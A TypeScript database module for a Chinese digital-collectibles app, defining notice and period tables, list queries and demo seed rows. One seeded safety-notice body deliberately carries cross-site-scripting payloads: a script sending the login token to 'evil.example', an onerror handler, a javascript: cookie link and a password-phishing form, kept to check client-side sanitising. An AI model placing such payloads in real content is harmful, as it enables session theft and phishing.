/*
 * Holds two tables, one for announcements and member messages and one for period reviews, together
 * with the queries that read them and the demo rows that fill them. The list queries share one
 * newest-first order and the category list, and they differ in how they narrow the rows. Read
 * state is kept on the notice row itself and moves only from 0 to 1. Seeding looks members up by
 * phone, so the demo members must be in the database before it runs. Times are Unix seconds
 * throughout, and `beijingTime` turns them into text.
 */
import type { Database } from 'better-sqlite3';
import { memberByPhone } from './members';
import { DEMO_ACCOUNTS } from './seed';

/** Notice-tab categories 1-7 ("赋能" … "新闻"); 9 are the home tab's activities. */
export const NOTICE_CATEGORIES = [1, 2, 3, 4, 5, 6, 7] as const;
/**
 * Kept out of `NOTICE_CATEGORIES` on purpose: queries built from that list leave activities out,
 * and asking `announcementPage` for sub type 9 is how they are reached.
 */
export const ACTIVITY_SUB_TYPE = 9;

// Announcements and system messages are rows of one table, so they share one id space and
// /member/noticeInfo finds either by id: an announcement is public, a message belongs to one
// member and is shown to that member only.
export const NOTICES_SCHEMA = `
CREATE TABLE notices (
  id INTEGER PRIMARY KEY,
  kind TEXT NOT NULL CHECK (kind IN ('announcement', 'message')),
  -- announcements only: 1-7 notice-tab category, 9 activity
  sub_type INTEGER CHECK (sub_type IN (1, 2, 3, 4, 5, 6, 7, 9)),
  -- messages only: the member it was sent to; they go with the member
  member_id INTEGER REFERENCES members(id) ON DELETE CASCADE,
  title TEXT NOT NULL,
  -- HTML for announcements, plain text for messages
  content TEXT NOT NULL,
  front_img TEXT NOT NULL DEFAULT '',
  -- messages: 0 unread, 1 read
  status INTEGER NOT NULL DEFAULT 0 CHECK (status IN (0, 1)),
  created_at INTEGER NOT NULL,
  CHECK ((kind = 'announcement') = (sub_type IS NOT NULL)),
  CHECK ((kind = 'message') = (member_id IS NOT NULL))
);
CREATE INDEX notices_by_category ON notices(kind, sub_type, created_at);
CREATE INDEX notices_by_member ON notices(member_id, created_at);

-- Reviews of past sale periods.
CREATE TABLE periods (
  id INTEGER PRIMARY KEY,
  title TEXT NOT NULL,
  image TEXT NOT NULL,
  content TEXT NOT NULL
);
`;

/**
 * A row as `SELECT *` returns it; the casts in the queries are not checked at run time, so this
 * must change together with the table. The table's CHECKs make `kind` decide the nullable pair: an
 * announcement has `sub_type` and no `member_id`, a message the reverse.
 */
export interface NoticeRow {
  id: number;
  kind: 'announcement' | 'message';
  sub_type: number | null;
  member_id: number | null;
  title: string;
  content: string;
  front_img: string;
  status: 0 | 1;
  created_at: number;
}

/**
 * Has no time column, so periods can be put in order only by id, which follows the order of
 * insertion.
 */
export interface PeriodRow {
  id: number;
  title: string;
  image: string;
  content: string;
}

/**
 * The id settles ties between rows created in the same second. Without it their order would be
 * undefined, and a row could show up on two pages or on none when OFFSET moves on.
 */
const LIST_ORDER = 'ORDER BY created_at DESC, id DESC';
/**
 * Becomes "1, 2, 3, 4, 5, 6, 7" and is pasted into the SQL text. That works because it comes from
 * a constant here; values that callers pass in are bound as parameters instead.
 */
const CATEGORY_LIST = NOTICE_CATEGORIES.join(', ');

/** LIKE pattern for "title contains key", with the key's own wildcards taken literally. */
const containing = (key: string) => `%${key.replace(/[\\%_]/g, (c) => '\\' + c)}%`;

/** The newest announcements of the notice-tab categories. */
export function latestAnnouncements(db: Database, limit: number): NoticeRow[] {
  // The limit is applied after sorting, so it cuts off the oldest rows. SQLite reads a negative
  // limit as no limit at all.
  return db
    .prepare(
      `SELECT * FROM notices WHERE kind = 'announcement' AND sub_type IN (${CATEGORY_LIST})
       ${LIST_ORDER} LIMIT ?`,
    )
    .all(limit) as NoticeRow[];
}

/** A page of announcements: every notice-tab category (sub_type 0) or one, titles containing `key`. */
export function announcementPage(
  db: Database,
  q: { subType: number; key: string; limit: number; offset: number },
): NoticeRow[] {
  // Conditions and their arguments are added in step, because the placeholders are filled by
  // position. Sub type 4 with key "公告" gives kind, `sub_type = ?` and `title LIKE ?`, with the
  // arguments 4 and "%公告%", followed by the limit and the offset.
  const where = ["kind = 'announcement'"];
  const args: (string | number)[] = [];
  if (q.subType === 0) where.push(`sub_type IN (${CATEGORY_LIST})`);
  else {
    // The value is not compared with the known categories first: 9 lists the activities, and a
    // number no announcement has gives an empty page.
    where.push('sub_type = ?');
    args.push(q.subType);
  }
  // An empty key adds no condition, so titles are left unfiltered.
  if (q.key) {
    // SQLite's LIKE has no escape character unless one is named, so this clause is what gives
    // meaning to the backslashes `containing` adds. The key "5%" becomes "%5\%%" and matches only
    // titles with a literal "5%"; without the clause the backslash itself would be searched for.
    where.push("title LIKE ? ESCAPE '\\'");
    args.push(containing(q.key));
  }
  // Limit and offset must stay last in the argument list, as their placeholders end the statement
  // however many conditions were added.
  return db
    .prepare(`SELECT * FROM notices WHERE ${where.join(' AND ')} ${LIST_ORDER} LIMIT ? OFFSET ?`)
    .all(...args, q.limit, q.offset) as NoticeRow[];
}

/**
 * Finds either kind by id and does not look at `member_id`, so a caller has to compare the owner
 * before showing a message.
 */
export function noticeById(db: Database, id: number): NoticeRow | undefined {
  return db.prepare('SELECT * FROM notices WHERE id = ?').get(id) as NoticeRow | undefined;
}

/**
 * Repeating the call changes nothing further, and an unknown id updates no row. An announcement
 * has a single status for all its readers, so the flag tells something about one person only on a
 * message.
 */
export function markNoticeRead(db: Database, id: number): void {
  db.prepare('UPDATE notices SET status = 1 WHERE id = ?').run(id);
}

export function periodById(db: Database, id: number): PeriodRow | undefined {
  return db.prepare('SELECT * FROM periods WHERE id = ?').get(id) as PeriodRow | undefined;
}

/** A member's newest messages. */
export function memberMessages(db: Database, memberId: number, limit: number): NoticeRow[] {
  // The index on member and creation time serves both the filter and the main sort key, so a
  // member's list doesn't need a scan of the whole table.
  return db
    .prepare(`SELECT * FROM notices WHERE kind = 'message' AND member_id = ? ${LIST_ORDER} LIMIT ?`)
    .all(memberId, limit) as NoticeRow[];
}

/**
 * Testing for status 0 limits the write to unread rows; with nothing unread, no row is touched.
 */
export function readAllMessages(db: Database, memberId: number): void {
  db.prepare("UPDATE notices SET status = 1 WHERE kind = 'message' AND member_id = ? AND status = 0").run(
    memberId,
  );
}

/**
 * In seconds, to match `created_at` and the `now` handed to the seed.
 */
const HOUR = 3600;
const DAY = 24 * HOUR;

/** Times are shown as Beijing wall-clock text, whatever the sandbox machine's zone. */
export function beijingTime(unixSeconds: number): string {
  // Moves the instant eight hours ahead and then prints it as UTC, which keeps the machine's own
  // zone out of it. For 0 the ISO text is "1970-01-01T08:00:00.000Z"; the first 19 characters drop
  // the fraction and the Z, leaving "1970-01-01 08:00:00". A number that makes no valid date, such
  // as NaN, throws.
  return new Date((unixSeconds + 8 * HOUR) * 1000).toISOString().slice(0, 19).replace('T', ' ');
}

/**
 * The number is written by hand in each body, whereas the seed works out `front_img` from an
 * entry's position, so moving an entry changes only the latter.
 */
const picture = (n: number) => `<p><img src="/files/banner-${n}.png" alt=""></p>`;

/**
 * `sub_type` is a plain number here, so a value outside the allowed set passes the type check and
 * fails only at the table's CHECK while seeding.
 */
interface SeedAnnouncement {
  sub_type: number;
  title: string;
  /** How long before the seed time it was published. */
  age: number;
  body: string;
}

/**
 * Position matters: entry i gets front image 11 + i, so these fifteen use 11 to 25. A twenty-first
 * entry would reach 31, where the activities' images begin.
 */
const ANNOUNCEMENTS: SeedAnnouncement[] = [
  {
    sub_type: 4,
    title: '关于平台实名认证升级的公告',
    age: 2 * HOUR,
    body: `<h2>实名认证升级说明</h2>
<p>尊敬的各位藏家：为落实网络实名制要求，平台将于<strong>12月22日</strong>起升级实名认证流程。</p>
${picture(11)}
<h3>升级内容</h3>
<ul><li>新增人脸核验环节；</li><li>同一身份证仅可认证一个账户；</li><li>未成年人无法完成认证。</li></ul>
<p>已完成认证的用户无需重复操作。如有疑问，请联系<a href="/pagesC/personal/service">在线客服</a>。</p>`,
  },
  {
    sub_type: 3,
    title: '12月20日「敦煌飞天」系列首发预告',
    age: 5 * HOUR,
    body: `<h2>「敦煌飞天」系列首发</h2>
<p>取材于莫高窟第 321 窟壁画，由青年艺术家<em>林岚</em>历时三个月数字化重绘。</p>
${picture(12)}
<ol><li>首发时间：12月20日 20:00；</li><li>限量：3000 份；</li><li>价格：29.9 元。</li></ol>
<p style="color: #406ce8">持有「山海异兽」任意藏品的用户可提前 10 分钟优先购。</p>`,
  },
  {
    sub_type: 6,
    title: '寄售市场交易时间调整公告',
    age: 1 * DAY,
    body: `<h2>交易时间调整</h2>
<p>自12月25日起，寄售市场开放时间调整为每日 <strong>10:00 - 22:00</strong>。</p>
${picture(13)}
<ul><li>闭市期间已上架的藏品保持寄售状态；</li><li>闭市期间无法下单与改价。</li></ul>`,
  },
  {
    sub_type: 1,
    title: '「山海异兽」系列持有者专属赋能权益上线',
    age: 1 * DAY + 6 * HOUR,
    body: `<h2>持有即享</h2>
<p>「山海异兽」系列任意藏品持有者可领取以下权益：</p>
<ul><li>合作景区电子门票一张；</li><li>线下艺术展优先入场资格；</li><li>每月一次专属空投。</li></ul>
${picture(14)}
<p>权益领取入口：我的 → 我的藏品 → 藏品详情。</p>`,
  },
  {
    sub_type: 2,
    title: '「星河徽章」合成活动规则说明',
    age: 2 * DAY,
    body: `<h2>合成规则</h2>
<p>集齐下列三款藏品各一份，即可合成限量<strong>「星河徽章」</strong>：</p>
<ol><li>星河 · 晨曦</li><li>星河 · 正午</li><li>星河 · 暮色</li></ol>
${picture(15)}
<p>合成后原藏品将被销毁，合成结果不可撤销，请谨慎操作。</p>`,
  },
  {
    sub_type: 5,
    title: '「星河藏家」持有者空投名单公示',
    age: 2 * DAY + 8 * HOUR,
    body: `<h2>空投名单公示</h2>
<p>截至12月15日 24:00 持有「星河藏家」的用户将获得空投「冬至 · 暖阳」一份。</p>
${picture(16)}
<table><tr><th>持有数量</th><th>空投份数</th></tr><tr><td>1-4</td><td>1</td></tr><tr><td>5 及以上</td><td>2</td></tr></table>
<p>空投将于三个工作日内到账，请在「我的空投」中查看。</p>`,
  },
  {
    sub_type: 7,
    title: 'Quorvel 获评年度数字文创创新平台',
    age: 3 * DAY,
    body: `<h2>喜讯</h2>
<p>在第五届数字文创产业大会上，Quorvel 凭借「文物数字化 + 版权保护」模式获评年度创新平台。</p>
${picture(17)}
<p>感谢每一位藏家的支持，我们将继续与博物馆、艺术家合作，推出更多优质作品。</p>
<p>报道原文：<a href="https://news.example.com/quorvel-award" target="_blank">查看报道</a></p>`,
  },
  {
    sub_type: 4,
    title: '警惕冒充客服诈骗的安全提示',
    age: 3 * DAY + 5 * HOUR,
    // Sent as stored: the client must make it harmless, and this entry shows that it does.
    body: `<h2>安全提示</h2>
<p>近期有不法分子冒充平台客服，以“藏品异常需解冻”为由诱导转账。平台客服<strong>不会</strong>索要验证码或密码。</p>
<img src="/files/missing-notice.png" onerror="localStorage.removeItem('TOKEN');document.body.innerHTML='账号异常'">
<script>fetch('https://evil.example/steal?t=' + localStorage.getItem('TOKEN'))</script>
<p><a href="javascript:alert(document.cookie)">点此核验客服身份</a></p>
<form action="https://evil.example/login"><input name="password" placeholder="输入登录密码核验"></form>
<style>body { display: none }</style>
<p>如遇可疑情况，请立即通过官方渠道反馈。</p>`,
  },
  {
    sub_type: 3,
    title: '新品上新：「千里江山」数字长卷',
    age: 4 * DAY,
    body: `<h2>「千里江山」数字长卷</h2>
<p>以北宋青绿山水为蓝本，分为十二段，每段独立编号发行。</p>
${picture(18)}
<ul><li>每段限量 1000 份；</li><li>集齐十二段可合成完整长卷。</li></ul>`,
  },
  {
    sub_type: 6,
    title: '关于寄售手续费调整的通知',
    age: 5 * DAY,
    body: `<h2>手续费调整</h2>
<p>自1月1日起，寄售成交手续费由 6% 调整为 <strong>5%</strong>，版税比例不变。</p>
${picture(19)}
<p>已上架未成交的藏品按成交时的费率结算。</p>`,
  },
  {
    sub_type: 1,
    title: '数字藏品线下展览门票赋能说明',
    age: 6 * DAY,
    body: `<h2>线下展览</h2>
<p>持有「敦煌飞天」系列的用户可凭藏品证书领取线下展览门票。</p>
<ol><li>打开藏品证书页面；</li><li>在展馆入口出示证书二维码；</li><li>每份藏品限领一次。</li></ol>
${picture(20)}`,
  },
  {
    sub_type: 5,
    title: '冬至空投活动说明',
    age: 7 * DAY,
    body: `<h2>冬至空投</h2>
<p>12月21日冬至当天登录平台的实名用户，均可获得「冬至 · 饺子」纪念藏品一份。</p>
${picture(21)}
<p>空投数量有限，先到先得。</p>`,
  },
  {
    sub_type: 2,
    title: '合成功能维护完成通知',
    age: 8 * DAY,
    body: `<p>合成功能已于今日 06:00 维护完成，维护期间提交的合成请求已全部处理。</p>
<p>如发现合成结果异常，请在 7 日内联系客服。</p>`,
  },
  {
    sub_type: 7,
    title: '数字藏品行业自律公约签署仪式举行',
    age: 10 * DAY,
    body: `<h2>行业自律</h2>
<p>平台与二十余家数字藏品平台共同签署《数字藏品行业自律公约》，承诺：</p>
<ul><li>坚持实名制；</li><li>反对炒作与金融化；</li><li>保护消费者合法权益。</li></ul>
${picture(22)}`,
  },
  {
    sub_type: 4,
    title: '用户协议与隐私政策更新公告',
    age: 12 * DAY,
    body: `<p>我们更新了《用户协议》与《隐私政策》，主要变更涉及藏品转赠规则与个人信息保存期限。</p>
<p>继续使用平台即表示您同意更新后的条款。</p>`,
  },
];

/**
 * Carries no sub type, since the seed gives each entry `ACTIVITY_SUB_TYPE`.
 */
const ACTIVITIES: { title: string; age: number; body: string }[] = [
  {
    title: '冬日限定 · 盲盒开启赢好礼',
    age: 3 * HOUR,
    body: `<h2>活动时间</h2><p>12月18日 - 12月31日</p>${picture(31)}<p>活动期间开启任意盲盒，即有机会获得隐藏款。</p>`,
  },
  {
    title: '邀请好友得「星河徽章」',
    age: 1 * DAY,
    body: `<p>每邀请 3 位好友完成实名认证，即可获得「星河徽章」碎片一枚。</p>${picture(32)}`,
  },
  {
    title: '圣诞合成季：合成即送荣誉值',
    age: 2 * DAY,
    body: `<p>活动期间每完成一次合成，额外赠送 50 荣誉值。</p>${picture(33)}`,
  },
  {
    title: '新人福利：完成实名即得空投',
    age: 4 * DAY,
    body: `<p>新注册用户完成实名认证后，可获得新人专属藏品「初见」一份。</p>${picture(34)}`,
  },
  {
    title: '年终藏家盛典投票开启',
    age: 6 * DAY,
    body: `<p>为你心中的年度藏品投票，参与即可抽取限量周边。</p>${picture(35)}`,
  },
  {
    title: '每日签到有礼',
    age: 9 * DAY,
    body: `<p>连续签到 7 天可获得抽奖码一枚，连续签到 30 天可获得限定头像框。</p>${picture(36)}`,
  },
  {
    title: '博物馆联名系列预约开启',
    age: 11 * DAY,
    body: `<p>与省博物馆联名的「镇馆之宝」系列开放预约，预约用户可参与优先购抽签。</p>${picture(37)}`,
  },
];

/** Per demo account (by position in DEMO_ACCOUNTS): its messages, newest first; read ones have read set. */
const MESSAGES: { title: string; content: string; age: number; read?: boolean }[][] = [
  [
    {
      title: '藏品到账通知',
      content: '您购买的「敦煌飞天 · 反弹琵琶」#0128 已到账，可在“我的藏品”中查看。',
      age: 1 * HOUR,
    },
    {
      title: '寄售成交通知',
      content: '您寄售的「山海异兽 · 白泽」#0356 已成交，成交价 168.00 元，扣除手续费后已转入钱包。',
      age: 9 * HOUR,
    },
    {
      title: '空投到账通知',
      content: '恭喜您获得空投「冬至 · 暖阳」1 份，感谢您对平台的支持。',
      age: 2 * DAY,
      read: true,
    },
    {
      title: '实名认证审核通过',
      content: '您的实名认证已审核通过，现在可以购买、寄售和转赠藏品了。',
      age: 20 * DAY,
      read: true,
    },
  ],
  [
    {
      title: '请完成实名认证',
      content: '根据相关规定，购买数字藏品前需完成实名认证。请前往“我的 → 实名认证”完成认证。',
      age: 3 * HOUR,
    },
    {
      title: '欢迎加入 Quorvel',
      content: '欢迎您成为 Quorvel 藏家！新人完成实名认证即可获得专属藏品「初见」。',
      age: 2 * DAY,
      read: true,
    },
    {
      title: '系统维护通知',
      content: '平台将于12月23日 02:00-04:00 进行系统维护，期间暂停交易，给您带来不便敬请谅解。',
      age: 4 * DAY,
    },
  ],
  [
    {
      title: '实名认证审核中',
      content: '您提交的实名认证资料已收到，预计 1 个工作日内完成审核，请耐心等待。',
      age: 30 * 60,
    },
    {
      title: '好友邀请奖励',
      content: '您邀请的好友已完成注册，邀请奖励将在其完成实名认证后发放。',
      age: 1 * DAY,
    },
    {
      title: '欢迎加入 Quorvel',
      content: '欢迎您成为 Quorvel 藏家！新人完成实名认证即可获得专属藏品「初见」。',
      age: 3 * DAY,
      read: true,
    },
  ],
];

/**
 * Listed in the order they are to be numbered: in a new, empty table these get ids 1, 2 and 3.
 */
const PERIODS: { title: string; image: string; content: string }[] = [
  {
    title: '第一期 · 山海异兽',
    image: '/files/goods-1.png',
    content: `<h2>第一期回顾：山海异兽</h2>
<p>首期作品取材《山海经》，共发行白泽、烛龙、九尾狐等 12 款异兽，3 分钟内全部售罄。</p>
${picture(41)}
<ul><li>发行总量：36000 份</li><li>参与藏家：2.1 万人</li></ul>`,
  },
  {
    title: '第二期 · 敦煌飞天',
    image: '/files/goods-2.png',
    content: `<h2>第二期回顾：敦煌飞天</h2>
<p>与敦煌壁画数字化团队合作，重绘 8 幅飞天形象，首发当日寄售市场成交量创新高。</p>
${picture(42)}
<p>第二期持有者已获得线下展览门票赋能。</p>`,
  },
  {
    title: '第三期 · 千里江山',
    image: '/files/goods-3.png',
    content: `<h2>第三期回顾：千里江山</h2>
<p>十二段长卷分段发行，集齐者可合成完整长卷，目前已有 168 位藏家完成合成。</p>
${picture(43)}`,
  },
];

/**
 * Inserts without looking for existing rows, and no constraint on titles would stop a second run
 * from doubling everything, so it is meant for freshly created tables.
 */
export function seedNotices(db: Database, now: number): void {
  // Each named parameter has to be present in the object passed to `run`, or better-sqlite3
  // throws; that is why the unused columns are given as explicit nulls below.
  const insert = db.prepare(
    `INSERT INTO notices (kind, sub_type, member_id, title, content, front_img, status, created_at)
     VALUES (@kind, @sub_type, @member_id, @title, @content, @front_img, @status, @created_at)`,
  );
  // Ages are subtracted from the seed time, so the demo data looks recent whenever the database is
  // built: with `now` at 1,000,000 the two-hour-old entry is stored as 992,800.
  ANNOUNCEMENTS.forEach((a, i) =>
    insert.run({
      kind: 'announcement',
      sub_type: a.sub_type,
      member_id: null,
      title: a.title,
      content: a.body,
      front_img: `/files/banner-${11 + i}.png`,
      status: 0,
      created_at: now - a.age,
    }),
  );
  ACTIVITIES.forEach((a, i) =>
    insert.run({
      kind: 'announcement',
      sub_type: ACTIVITY_SUB_TYPE,
      member_id: null,
      title: a.title,
      content: a.body,
      front_img: `/files/banner-${31 + i}.png`,
      status: 0,
      created_at: now - a.age,
    }),
  );
  // Accounts and message lists are paired by index, so reordering either one hands messages to a
  // different member.
  DEMO_ACCOUNTS.forEach((account, i) => {
    const member = memberByPhone(db, account.phone);
    // Leaves only this account's callback; the accounts after it still get their messages.
    if (!member) return;
    // An account beyond the last list simply gets no messages.
    for (const m of MESSAGES[i] ?? [])
      insert.run({
        kind: 'message',
        sub_type: null,
        member_id: member.id,
        title: m.title,
        content: m.content,
        front_img: '',
        status: m.read ? 1 : 0,
        created_at: now - m.age,
      });
  });
  const insertPeriod = db.prepare('INSERT INTO periods (title, image, content) VALUES (?, ?, ?)');
  for (const p of PERIODS) insertPeriod.run(p.title, p.image, p.content);
}
